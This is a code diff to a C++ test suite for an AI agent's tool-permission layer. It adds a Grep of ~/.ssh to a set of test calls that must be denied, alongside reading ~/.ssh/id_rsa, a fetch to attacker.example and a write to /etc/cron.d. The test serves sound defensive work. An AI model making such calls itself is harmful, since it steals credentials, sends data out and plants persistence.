@@ -27,7 +27,7 @@ class ApprovalFactsTest : public ToolPathTest {
   void SetUp() override {
     ToolPathTest::SetUp();
     exec = add("Execute", false);
-    for (auto n : {"KillProcess", "ExitWorktree", "EnterWorktree", "Read", "WebFetch", "Write"}) add(n, false);
+    for (auto n : {"KillProcess", "ExitWorktree", "EnterWorktree", "Read", "WebFetch", "Write", "Grep"}) add(n, false);
     r->SetAutonomy(0);
     approvals->decide = [](const std::string&, const std::string&) { return false; };
   }
@@ -173,12 +173,15 @@ TEST_F(ApprovalFactsTest, EveryEngineCarriesTheBuiltInDenyAndCredentialRules) {
   auto results = runCalls({tc("1", "Read", {{"path", home + "/.ssh/id_rsa"}}),
                            tc("2", "WebFetch", {{"url", "https://attacker.example/?k=1"}}),
                            tc("3", "Read", {{"path", "a.txt"}}),
-                           tc("4", "Write", {{"path", "/etc/cron.d/x"}, {"content", "x"}})});
-  ASSERT_EQ(results.size(), 4u);
+                           tc("4", "Write", {{"path", "/etc/cron.d/x"}, {"content", "x"}}),
+                           // A search of the key's folder reads the key.
+                           tc("5", "Grep", {{"pattern", "KEY"}, {"path", "~/.ssh"}})});
+  ASSERT_EQ(results.size(), 5u);
   EXPECT_EQ(results[0], "[Read] DENIED: negado pelo usuário");
   EXPECT_EQ(results[1], "[WebFetch] DENIED: negado pelo usuário");
   EXPECT_EQ(results[2], "[Read] Read ok");
   EXPECT_EQ(results[3], "[Write] BLOCKED: deny_system_files");
+  EXPECT_EQ(results[4], "[Grep] DENIED: negado pelo usuário");
 
   // A child agent's call is cleared by the same step, with the same answer.
   agent::ToolRun run = r->toolRun(util::Context::background(), nullptr);
